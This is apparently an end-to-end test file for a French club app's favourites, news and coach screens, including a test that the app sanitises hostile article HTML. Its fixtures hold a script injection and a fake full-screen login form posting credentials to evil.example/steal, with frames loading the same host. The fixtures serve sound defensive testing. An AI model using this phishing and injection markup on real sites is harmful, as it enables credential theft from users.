// Favourites, news and coach over several launches with the same device storage, against the
// reference server whose data changes between launches. Writes docs/screenshots/favoris-*.png
// and news-*.png.
import { join, resolve } from 'node:path';
import Database from 'better-sqlite3';
import type { Page } from 'playwright-core';
import { describe, expect, it } from 'vitest';
import { violations } from './axe';
import { MENU_BUTTONS } from '../../app/view/MainMenu';
import { byDataId, openApp, type AppPage } from './harness';
import { useTestServer } from './suite';

const SHOTS_DIR = resolve(import.meta.dirname, '../../docs/screenshots');
const SHOT_PHONE = { width: 390, height: 844 };
const SHOT_TABLET = { width: 820, height: 1180 };

const server = useTestServer();

/** Changes the server's data between launches, as its editors would. */
function withDb<T>(fn: (db: Database.Database) => T): T {
  // A separate connection to the file the running server uses, opened for one change and closed in
  // the finally block even when fn throws. fn must be synchronous: its result is returned before
  // the close, but work it left pending would find the database closed.
  const db = new Database(join(server.dir, 'test.sqlite'));
  try {
    // The server may hold a lock on the same file. SQLite then waits up to five seconds instead of
    // failing at once with a busy error.
    db.pragma('busy_timeout = 5000');
    return fn(db);
  } finally {
    db.close();
  }
}

/**
 * Counts across all tests in the file and becomes the minute of the publication time: the first
 * article gets 08:00, the second 08:01. Later calls therefore sort as newer. Two digits of minutes
 * leave room for 60 calls, 00 to 59.
 */
let published = 0;
function publishNews(title: string): number {
  const when = `2030-01-01 08:${String(published++).padStart(2, '0')}:00`;
  // The link must survive in the article's detail and the script must not. The script would set
  // window.hacked, which the first test reads at its end.
  const content = `<h2>Au programme</h2><p>Tout savoir sur <a href="https://example.org/">cette nouveauté</a>.</p><script>window.hacked = 1</script>`;
  return withDb((db) => {
    // The picture's path contains the id, which exists only once the row is inserted. The row
    // therefore goes in with an empty picture and is updated on the same connection.
    const id = Number(
      db
        .prepare(`INSERT INTO news (title, published, date_text, picture, content, description, access_group) VALUES (?, ?, ?, '', ?, '', NULL)`)
        .run(title, when, '1 Janvier 2030', content).lastInsertRowid,
    );
    // The server draws an article's picture from its id.
    db.prepare('UPDATE news SET picture = ? WHERE id = ?').run(`news/${id}.svg`, id);
    return id;
  });
}

/**
 * The picture stays empty, unlike in publishNews, and the first test relies on that when it
 * expects no picture in the coach detail. The default content is built from the title; the hostile
 * text test passes its own.
 */
function publishCoach(title: string, content = `<p>${title} : trois conseils.</p>`): void {
  withDb((db) =>
    db
      .prepare(`INSERT INTO coach_articles (title, published, date_text, picture, content, description) VALUES (?, '2030-01-01 08:00:00', ?, '', ?, '')`)
      .run(title, '1 Janvier 2030', content),
  );
}

function publishClubNews(id: number, news: string, date: string): void {
  // Text and date change in one statement, so the server cannot read a new text with an old date.
  // An id that matches no club changes nothing and raises no error.
  withDb((db) => db.prepare('UPDATE clubs SET news = ?, last_news_date = ? WHERE id = ?').run(news, date, id));
}

const badge = (page: Page, button: string) => page.locator(`#${button} .kv-badge`);

/** The badge's text; '' while it is hidden (read off screen too, with the menu behind a card). */
async function badgeText(page: Page, button: string): Promise<string> {
  // The hidden attribute decides, so text left in a hidden badge counts as empty. evaluate needs
  // the element to be attached, not visible, which lets callers read the badge from behind an open
  // card.
  return badge(page, button).evaluate((b) => (b.hasAttribute('hidden') ? '' : (b.textContent ?? '')));
}

/** Waits for the launch's three counted loads (coach, news, favourites) to be answered. */
async function launched(app: AppPage): Promise<void> {
  await app.page.waitForFunction(() => {
    const a = window.KorvaneClubs as { stores: Record<string, { loading: boolean; loadedOnce: boolean }>; controller(n: string): { favorisStore(): { loading: boolean; loadedOnce: boolean } } } | undefined;
    // The first screen shows before the app's script has run.
    if (!a) return false;
    // The favourites store is reached through its controller, while the other two are in the app's
    // list of stores.
    const fav = a.controller('FavorisClubs').favorisStore();
    // Both flags are needed: loading is also false before a request has started, and loadedOnce
    // alone would stay true during a later reload.
    return [a.stores.News, a.stores.Coach, fav].every((s) => s.loadedOnce && !s.loading);
  });
}

async function settings(page: Page): Promise<Record<string, unknown>> {
  // evaluate serialises the data, so callers get a snapshot of that moment. Changing it does not
  // touch the app, and a test waiting for a setting has to call this again.
  return page.evaluate(() => (window.KorvaneClubs as { settings: { data: Record<string, unknown> } }).settings.data);
}

/**
 * Starts the app again in the same browser context, so that the device storage of the previous
 * launch is still there. The address is cut at the first ? or #: a page at /#/clubs/12 reopens at
 * /.
 */
async function relaunch(app: AppPage): Promise<void> {
  // A launch opens the app's own address (the manifest's start), not the screen last on top:
  // a reload of a club's address would open that club again.
  await app.page.goto(app.page.url().replace(/[?#].*$/, ''));
  // The menu is awaited before the interstitial is closed; the optional call does nothing when
  // there is no close button.
  await app.page.locator('#ClubsBtn').waitFor({ state: 'visible' });
  // As at the first launch (openApp), the start-up interstitial is closed at once.
  await app.page.evaluate(() => document.getElementById('close-pub-btn')?.click());
  // Navigation discarded the previous app object, so this waits for the new launch's stores and
  // cannot be satisfied by the old ones.
  await launched(app);
}

async function home(page: Page): Promise<void> {
  // While a screen slides in, the one below still shows its own home button.
  await expect.poll(() => byDataId(page, 'HomeBackBtn').count()).toBe(1);
  // Playwright refuses to click a locator that matches two elements, which is why the count above
  // must first settle at one.
  await byDataId(page, 'HomeBackBtn').click();
  await page.locator('#MenuItems').waitFor({ state: 'visible' });
}

/** Cards fade in and stacks slide: the picture is taken once they are still. */
/** Screenshots for the docs, only with KV_SCREENSHOTS=1, so a test run leaves the tree as it was. */
async function shoot(page: Page, name: string): Promise<void> {
  if (process.env.KV_SCREENSHOTS !== '1') return;
  await page.waitForTimeout(500);
  await page.screenshot({ path: resolve(SHOTS_DIR, name) });
}

async function answerPrompt(page: Page, button: 'Non merci' | "S'identifier"): Promise<string[]> {
  const alert = page.locator('ion-alert.kv-confirm');
  await alert.locator('.alert-message').waitFor({ state: 'visible' });
  // The labels are read before the click, as the alert is gone afterwards. They are returned in
  // their order on screen for callers that check it.
  const labels = (await alert.locator('button').allTextContents()).map((t) => t.trim());
  await alert.locator('button', { hasText: button }).click();
  // Waiting for removal keeps the alert from catching the caller's next click.
  await alert.waitFor({ state: 'detached' });
  return labels;
}

const newsRows = (page: Page) => page.locator('#News .kv-feed-row');
const coachRows = (page: Page) => page.locator('#Coachs .kv-feed-row');
/**
 * Club rows of the same class also exist on the clubs card, so the search is limited to the
 * favourites list.
 */
const favRows = (page: Page) => page.locator('#FavorisClubsViewLink .kv-club-row');

describe('favourites, news and coach across launches', () => {
  // One context carries this test through three launches: the first sets the baseline, the second
  // finds one new item in each of the three places and reads it, the third shows that the read
  // state was stored. The order matters, as each stage uses what the one before left in storage.
  it('a fresh install shows no badge; what is published between launches shows, and reading it empties the badges', async () => {
    const app = await openApp(server, { viewport: SHOT_PHONE });
    const { page, errors } = app;
    try {
      await launched(app);
      for (const b of ['FavorisBtn', 'NewsBtn', 'CoachBtn']) await expect(badgeText(page, b)).resolves.toBe('');
      const first = await settings(page);
      // The first-time flags are already down once the launch has been answered.
      expect(first).toMatchObject({ firstTimeOpenNews: 0, firstTimeOpenCoach: 0, firstTimeOpenClubNews: 0 });
      // The articles found on the first launch are recorded as read. That is why a new device
      // starts with no badge and no marker, and why later articles can be told apart.
      expect((first.readedNews as unknown[]).length).toBeGreaterThan(0);
      await expect.poll(() => newsRows(page).locator('.kv-new-marker').count()).toBe(0);

      // A favourite, from the club's detail.
      await page.locator('#ClubsBtn').click();
      const row = page.locator('#ClubsViewLink .kv-club-row').first();
      await row.waitFor({ state: 'visible' });
      // The attribute is a string while the stored favourites are numbers; without the conversion
      // the comparison with [clubId] would fail.
      const clubId = Number(await row.getAttribute('data-club'));
      await row.click();
      await byDataId(page, 'ToggleFavorisBtn').click();
      await expect.poll(async () => (await settings(page)).favoris).toEqual([clubId]);
      await home(page);

      // Between the launches the club, the news and the coach feed publish something.
      publishClubNews(clubId, 'Nouveau planning de rentrée', '2030-01-02 10:00:00');
      publishNews('Les nouveautés de janvier');
      publishCoach('Bien reprendre après les fêtes');

      await relaunch(app);
      // One item was published for each button, so each badge must be 1. They are polled because a
      // badge may be drawn shortly after its store has loaded.
      await expect.poll(() => badgeText(page, 'FavorisBtn')).toBe('1');
      await expect.poll(() => badgeText(page, 'NewsBtn')).toBe('1');
      await expect.poll(() => badgeText(page, 'CoachBtn')).toBe('1');
      await shoot(page, 'favoris-menu-badges.png');

      // The favourites list marks the club; opening it empties the badge at once.
      await page.locator('#FavorisBtn').click();
      await favRows(page).first().waitFor({ state: 'visible' });
      const marked = favRows(page).filter({ has: page.locator('.kv-news-marker', { hasText: 'NEWS' }) });
      // getAttribute also requires a single match, so a second marked club would fail here.
      await expect(marked.getAttribute('data-club')).resolves.toBe(String(clubId));
      // The plural is used even for one club. The pattern allows any white space before the last
      // word, including a line break from the layout.
      await expect(page.locator('#FavorisClubsViewLink .kv-club-count').innerText()).resolves.toMatch(/^1 clubs\s+trouvés$/);
      await shoot(page, 'favoris-list-news.png');
      await marked.click();
      await byDataId(page, 'ToggleFavorisBtn').waitFor({ state: 'visible' });
      // The marker is checked on the list while the club's detail is open: it must go on opening,
      // without waiting for a return or a reload.
      await expect.poll(() => page.locator('#FavorisClubsViewLink .kv-news-marker').count()).toBe(0);
      await home(page);
      await expect(badgeText(page, 'FavorisBtn')).resolves.toBe('');

      // The news card asks once for a sign-in; the new article is marked and read on opening.
      await page.locator('#NewsBtn').click();
      await expect(answerPrompt(page, 'Non merci')).resolves.toEqual(['Non merci', "S'identifier"]);
      // A live query, evaluated again at each use. Once the article is read and loses its marker,
      // it matches nothing, so the steps after the click look at the detail and not at this row.
      const fresh = newsRows(page).filter({ has: page.locator('.kv-new-marker', { hasText: 'NEW' }) });
      await expect.poll(() => fresh.count()).toBe(1);
      await expect(fresh.locator('.kv-feed-title').textContent()).resolves.toBe('Les nouveautés de janvier');
      await shoot(page, 'news-list.png');
      await fresh.click();
      const detail = byDataId(page, 'NewsDetail');
      await detail.locator('h1').waitFor({ state: 'visible' });
      await expect.poll(() => detail.locator('.kv-article-picture').count()).toBe(1);
      await expect(detail.locator('.kv-article-content a').getAttribute('href')).resolves.toBe('https://example.org/');
      await expect.poll(() => detail.locator('script').count()).toBe(0);
      // Still on the article, with the menu behind the card; badgeText can read the badge there.
      await expect.poll(() => badgeText(page, 'NewsBtn')).toBe('');
      await shoot(page, 'news-detail.png');
      await home(page);

      await page.locator('#CoachBtn').click();
      const freshCoach = coachRows(page).filter({ has: page.locator('.kv-new-marker') });
      await expect.poll(() => freshCoach.count()).toBe(1);
      await shoot(page, 'coach-list.png');
      await freshCoach.click();
      const coachDetail = byDataId(page, 'CoachDetail');
      await coachDetail.locator('h1').waitFor({ state: 'visible' });
      await expect.poll(() => coachDetail.locator('.kv-article-picture').count()).toBe(0);
      await expect.poll(() => badgeText(page, 'CoachBtn')).toBe('');
      await home(page);

      // A third launch: nothing unread, and the answered prompt never returns.
      await relaunch(app);
      // The badges are empty although the articles are still on the server, so what was read in
      // the second launch was kept in storage.
      for (const b of ['FavorisBtn', 'NewsBtn', 'CoachBtn']) await expect(badgeText(page, b)).resolves.toBe('');
      await page.locator('#NewsBtn').click();
      await newsRows(page).first().waitFor({ state: 'visible' });
      // An absence check would pass at once, before a late prompt could appear, so the prompt is
      // given time first.
      await page.waitForTimeout(400);
      await expect.poll(() => page.locator('ion-alert').count()).toBe(0);
      await expect.poll(() => newsRows(page).locator('.kv-new-marker').count()).toBe(0);
      expect(errors).toEqual([]);
      await expect(page.evaluate(() => (window as { hacked?: number }).hacked)).resolves.toBeUndefined();
    } finally {
      await app.context.close();
    }
  });

  it('pulling the news list down reloads it with the groups stored then, and shows the time of the update', async () => {
    const app = await openApp(server, { viewport: SHOT_TABLET });
    const { page, requests } = app;
    try {
      await launched(app);
      await page.locator('#NewsBtn').click();
      await answerPrompt(page, "S'identifier");
      // "S'identifier" leads to the settings card.
      await expect(page.locator('[data-card="10"]').isVisible()).resolves.toBe(true);
      // Puts the groups in the settings directly, with no sign-in. The list has already been
      // loaded without them, so the pull is what must send them, as "1,3".
      await page.evaluate(() => (window.KorvaneClubs as { settings: { set(k: string, v: unknown): void } }).settings.set('groups', [1, 3]));
      await home(page);
      await page.locator('#NewsBtn').click();
      await newsRows(page).first().waitFor({ state: 'visible' });
      publishNews('Réservé aux clubs et aux membres');
      // Taken before the pull as the baseline: whatever the store holds afterwards and this list
      // does not is new to the device.
      const readBefore = (await settings(page)).readedNews as unknown[];

      const list = page.locator('#News ion-content');
      const box = (await list.boundingBox())!;
      const x = box.x + box.width / 2;
      // The gesture starts 40 pixels below the top of the list and each later position is measured
      // from here.
      const y = box.y + 40;
      await page.mouse.move(x, y);
      await page.mouse.down();
      // The move is split into steps so that the page receives a run of move events, as in a real
      // drag. At 40 pixels the caption still asks to pull further; at 100 it offers the release.
      await page.mouse.move(x, y + 40, { steps: 4 });
      await expect.poll(() => page.locator('#News .kv-pull-msg').textContent()).toBe('Faire glisser vers le bas pour mettre à jour...');
      await page.mouse.move(x, y + 100, { steps: 6 });
      await expect.poll(() => page.locator('#News .kv-pull-msg').textContent()).toBe('Lâcher pour mettre à jour...');
      await shoot(page, 'news-pull-tablet.png');
      await expect(page.locator('#News .kv-pull-last').textContent()).resolves.toMatch(/^Dernière mise à jour: \d\d\/\d\d\/\d{4} \d\d:\d\d:\d\d$/);
      // Counted with the button still held, so that the single extra request can only follow the
      // release.
      const before = requests.filter((r) => r.path === '/mobile/news.php').length;
      await page.mouse.up();
      await expect.poll(() => requests.filter((r) => r.path === '/mobile/news.php').length).toBe(before + 1);
      // The latest request is the one the pull sent; earlier ones left with other groups.
      expect(requests.filter((r) => r.path === '/mobile/news.php').at(-1)!.params.get('groups')).toBe('1,3');

      // New to this device: the article just published and the news of the groups now sent.
      const unreadNow = () =>
        page.evaluate(
          (read) =>
            (window.KorvaneClubs as { stores: { News: { data: Array<{ data: { ID_news: unknown } }> } } }).stores.News.data
              .map((r) => r.data.ID_news)
              .filter((id) => !read.includes(id)).length,
          readBefore,
        );
      // The request is counted as it leaves; its reply is applied a moment later.
      await expect.poll(unreadNow).toBeGreaterThan(1);
      // How many articles the groups add depends on the server's data, so the number is taken from
      // the store, then compared with the markers and the badge. It is above 1 because the article
      // just published comes with at least one from the groups.
      const unread = await unreadNow();
      const fresh = newsRows(page).filter({ has: page.locator('.kv-new-marker') });
      await expect.poll(() => fresh.count()).toBe(unread);
      // The first marked row is the article just published, so the newest comes first.
      await expect(fresh.first().locator('.kv-feed-title').textContent()).resolves.toBe('Réservé aux clubs et aux membres');
      // After a refresh of its own, the pull area gives the update time under the short caption.
      await page.mouse.move(x, y);
      await page.mouse.down();
      await page.mouse.move(x, y + 40, { steps: 4 });
      await expect(page.locator('#News .kv-pull-last').textContent()).resolves.toMatch(/^Dernière Maj : \d\d\/\d\d\/\d{4} \d\d:\d\d:\d\d$/);
      // The pointer goes back to 5 pixels from its start before the release, well short of the
      // pull that refreshes, so this look at the caption is not meant to reload the list.
      await page.mouse.move(x, y + 5, { steps: 2 });
      await page.mouse.up();
      await home(page);
      await expect(badgeText(page, 'NewsBtn')).resolves.toBe(String(unread));
      await shoot(page, 'news-menu-badge-tablet.png');
      await page.locator('#NewsBtn').click();
      await shoot(page, 'news-list-tablet.png');
      await fresh.first().click();
      await byDataId(page, 'NewsDetail').locator('h1').waitFor({ state: 'visible' });
      // Opening one article takes exactly one off: with 4 unread the badge goes to 3.
      await expect.poll(() => badgeText(page, 'NewsBtn')).toBe(String(unread - 1));
      await shoot(page, 'news-detail-tablet.png');
    } finally {
      await app.context.close();
    }
  });

  it('a favourites card without favourites says so under a count of 0, and the toggle changes the list in place', async () => {
    const app = await openApp(server, { viewport: SHOT_TABLET });
    const { page, requests } = app;
    try {
      await launched(app);
      // The launch's count is picked out by its path, written with two slashes as it is sent, and
      // by its favoris parameter.
      const launchCount = requests.find((r) => r.path === '//mobile/clubs.php' && r.params.get('favoris') === '1')!;
      // An empty string, not null: the parameter is sent even when there are no favourites.
      expect(launchCount.params.get('ids')).toBe('');
      await page.locator('#FavorisBtn').click();
      await expect(byDataId(page, 'FavorisClubsViewLinkEmpty').textContent()).resolves.toBe("Vous n'avez aucun favoris enregistré !");
      await expect(page.locator('#FavorisClubsViewLink .kv-club-count').innerText()).resolves.toMatch(/^0 clubs\s+trouvés$/);
      await shoot(page, 'favoris-empty-tablet.png');
      await home(page);

      await page.locator('#ClubsBtn').click();
      const row = page.locator('#ClubsViewLink .kv-club-row').first();
      await row.waitFor({ state: 'visible' });
      // Kept as a string here, as it is compared with another row's attribute and not with the
      // settings.
      const clubId = await row.getAttribute('data-club');
      await row.click();
      await byDataId(page, 'ToggleFavorisBtn').click();
      await home(page);
      await page.locator('#FavorisBtn').click();
      await expect(favRows(page).getAttribute('data-club')).resolves.toBe(clubId);
      await expect.poll(() => byDataId(page, 'FavorisClubsViewLinkEmpty').count()).toBe(0);
      await shoot(page, 'favoris-list-tablet.png');
      // Removed from its detail on the favourites card: the row goes, the empty text comes back.
      await favRows(page).click();
      // The same button adds and removes. This second press, made from the favourites card, takes
      // the club out again.
      await byDataId(page, 'ToggleFavorisBtn').click();
      // Goes back to the list within the same card, whereas home() would leave for the menu. The
      // list must be up to date without being opened anew.
      await byDataId(page, 'BackBtn').click();
      await expect.poll(() => favRows(page).count()).toBe(0);
      await expect.poll(() => byDataId(page, 'FavorisClubsViewLinkEmpty').count()).toBe(1);
      await expect(page.locator('#FavorisClubsViewLink .kv-club-count').innerText()).resolves.toMatch(/^0 clubs/);
    } finally {
      await app.context.close();
    }
  });

  it('the favourites, news and coach screens and the news prompt have no WCAG 2 A/AA violation', async () => {
    const app = await openApp(server, { viewport: SHOT_PHONE });
    const { page } = app;
    try {
      await launched(app);
      // Each screen is given 400 ms to settle, so that it is not examined halfway through a
      // transition. The name is the assertion's message and tells which screen failed.
      const clean = async (name: string) => {
        await page.waitForTimeout(400);
        expect(await violations(page), name).toEqual([]);
      };
      // A favourite with unread news, then its marker on the list.
      await page.locator('#ClubsBtn').click();
      const row = page.locator('#ClubsViewLink .kv-club-row').nth(1);
      await row.waitFor({ state: 'visible' });
      const clubId = Number(await row.getAttribute('data-club'));
      await row.click();
      await byDataId(page, 'ToggleFavorisBtn').click();
      // Published after the club became a favourite and before the relaunch, so that the next
      // launch finds it unread and draws the marker to be examined.
      publishClubNews(clubId, 'Stage de printemps', '2030-03-01 09:00:00');
      publishCoach('Respirer pendant l’effort');
      await relaunch(app);
      await page.locator('#FavorisBtn').click();
      await page.locator('#FavorisClubsViewLink .kv-news-marker').waitFor({ state: 'visible' });
      await clean('favourites list');
      await home(page);
      await page.locator('#NewsBtn').click();
      // The prompt is left open on purpose, to be examined itself before it is answered and the
      // list behind it is examined in turn.
      await page.locator('ion-alert.kv-confirm .alert-message').waitFor({ state: 'visible' });
      await clean('news prompt');
      await answerPrompt(page, 'Non merci');
      await clean('news list');
      await newsRows(page).first().click();
      await byDataId(page, 'NewsDetail').locator('h1').waitFor({ state: 'visible' });
      await clean('news detail');
      await home(page);
      await page.locator('#CoachBtn').click();
      await coachRows(page).locator('.kv-new-marker').first().waitFor({ state: 'visible' });
      await clean('coach list');
    } finally {
      await app.context.close();
    }
  });
});

describe('hostile rich text', () => {
  // A coach article that restyles the app and draws a fake sign-in over it.
  const HOSTILE = [
    '<style>#MenuItems, ion-button, .kv-menu-btn { display: none !important; }</style>',
    '<div class="kv-affiliation" style="position: fixed; inset: 0; z-index: 99999; background: #fff">',
    '<form action="https://evil.example/steal"><h1>Session expirée</h1><input name="login" placeholder="Identifiant">',
    '<input type="password" name="pw"><select name="s"><option>x</option></select><textarea></textarea><button>Se connecter</button></form></div>',
    '<iframe src="https://evil.example/"></iframe><object data="https://evil.example/x"></object>',
    '<h2>Bien s’étirer</h2><p>Un <em>conseil</em> et un <strong>autre</strong>.</p><ul><li>un</li></ul><ol><li>deux</li></ol>',
    '<p><img src="/resources/icon-192.png" alt="étirement"> <a href="https://example.org/">en savoir plus</a></p>',
    '<table><tbody><tr><th>Série</th><td>3 × 10</td></tr></tbody></table>',
  ].join('');

  it('keeps what an article needs; styles, forms, fields, buttons and frames go; nothing is drawn outside it; the menu keeps its nine buttons', async () => {
    // Published before the app opens, so it is part of this device's first load and carries no NEW
    // marker. The row is therefore found by its title.
    publishCoach('Article piégé', HOSTILE);
    const app = await openApp(server, { viewport: SHOT_PHONE });
    const { page, errors } = app;
    try {
      await launched(app);
      await page.locator('#CoachBtn').click();
      await coachRows(page).filter({ hasText: 'Article piégé' }).click();
      const content = byDataId(page, 'CoachDetail').locator('.kv-article-content');
      await content.locator('h2').waitFor({ state: 'visible' });
      // Reduces the article to its distinct tag names. The kept list guards against a filter that
      // drops too much, the gone list against one that drops too little.
      const tags = await content.evaluate((c) => [...new Set([...c.querySelectorAll('*')].map((e) => e.localName))].sort());
      for (const kept of ['a', 'em', 'h1', 'h2', 'img', 'li', 'ol', 'p', 'strong', 'table', 'td', 'th', 'ul']) expect(tags).toContain(kept);
      for (const gone of ['style', 'form', 'input', 'select', 'option', 'textarea', 'button', 'iframe', 'object']) expect(tags).not.toContain(gone);
      // The fixed, full-screen box in HOSTILE depends on its style attribute; without it the box
      // falls back into the normal flow.
      await expect(content.locator('[style]').count()).resolves.toBe(0);
      // Every box of the article lies inside the article, and its centre shows the article itself.
      const outside = await content.evaluate((c) => {
        // Lists the elements that stick out of the article by more than one pixel, a margin for
        // fractional positions. With an article starting at 16, a box at 15.5 passes and one at 0
        // is reported. Boxes without width are skipped.
        const box = c.getBoundingClientRect();
        return [...c.querySelectorAll('*')]
          .map((e) => [e.localName, e.getBoundingClientRect()] as const)
          .filter(([, r]) => r.width > 0 && (r.left < box.left - 1 || r.top < box.top - 1 || r.right > box.right + 1 || r.bottom > box.bottom + 1))
          .map(([n]) => n);
      });
      expect(outside).toEqual([]);
      const onTop = await page.evaluate(() => {
        // Asks the browser what lies at the centre of the toolbar. A layer drawn over the screen
        // would be returned in its place, even one that geometry alone does not reveal.
        const t = document.querySelector('[data-id="CoachDetail"] ion-toolbar')!.getBoundingClientRect();
        return document.elementFromPoint(t.left + t.width / 2, t.top + t.height / 2)?.closest('ion-toolbar') !== null;
      });
      expect(onTop).toBe(true);
      // A link tap goes to the system opener; the app's page stays where it is.
      await page.evaluate(() => {
        // Records the address in place of opening a window, so the test can read what was asked
        // for without leaving the page.
        window.open = ((u?: string | URL) => {
          (window as { opened?: string }).opened = String(u);
          return null;
        }) as typeof window.open;
      });
      // Taken before the tap, to show afterwards that the app's own address did not change.
      const at = page.url();
      await content.locator('a', { hasText: 'en savoir plus' }).click();
      await expect.poll(() => page.evaluate(() => (window as { opened?: string }).opened)).toBe('https://example.org/');
      expect(page.url()).toBe(at);
      await home(page);
      // The article's style rule aimed to hide the menu and its buttons, so each one is checked
      // after the article has been shown.
      for (const { id } of MENU_BUTTONS) await expect(page.locator(`#${id}`).isVisible(), id).resolves.toBe(true);
      // Fixes the length of the list the loop ran over; an empty list would have passed it without
      // checking a button.
      expect(MENU_BUTTONS).toHaveLength(9);
      expect(errors).toEqual([]);
    } finally {
      await app.context.close();
    }
  });
});

describe('pull to refresh', () => {
  it('a long pull refreshes once, on release', async () => {
    // The news prompt answered before: nothing covers the list.
    const storage = { SettingsLocal: '1', 'SettingsLocal-1': JSON.stringify({ id: 1, isNewsNotified: 1 }) };
    // The stored settings come in two entries, one with the record's id and one with the record
    // under that id. isNewsNotified is what keeps the prompt away.
    const app = await openApp(server, { viewport: SHOT_PHONE, storage });
    const { page, requests } = app;
    try {
      await launched(app);
      await page.locator('#NewsBtn').click();
      await newsRows(page).first().waitFor({ state: 'visible' });
      // Lets the card finish sliding in, since the gesture's coordinates are computed from the box
      // measured just below.
      await page.waitForTimeout(400);
      // A function, so that each call counts the requests recorded up to that moment.
      const sent = () => requests.filter((r) => r.path === '/mobile/news.php').length;
      const before = sent();
      const box = (await page.locator('#News ion-content').boundingBox())!;
      const x = box.x + box.width / 2;
      const y = box.y + 40;
      await page.mouse.move(x, y);
      await page.mouse.down();
      await page.mouse.move(x, y + 40, { steps: 4 });
      await page.mouse.move(x, y + 100, { steps: 6 });
      await expect.poll(() => page.locator('#News .kv-pull-msg').textContent()).toBe('Lâcher pour mettre à jour...');
      // Already past the release point, the pull goes on to 250 and then 450 pixels with pauses
      // between. A list that refreshed on distance or on time would send its request here, while
      // the button is still down.
      await page.mouse.move(x, y + 250, { steps: 15 });
      await page.waitForTimeout(600);
      await page.mouse.move(x, y + 450, { steps: 20 });
      await page.waitForTimeout(600);
      expect(sent()).toBe(before);
      await page.mouse.up();
      await expect.poll(sent).toBe(before + 1);
      // The poll ends at the first extra request. The wait leaves time for a second one, which the
      // repeated count would then show.
      await page.waitForTimeout(800);
      expect(sent()).toBe(before + 1);
    } finally {
      await app.context.close();
    }
  });
});
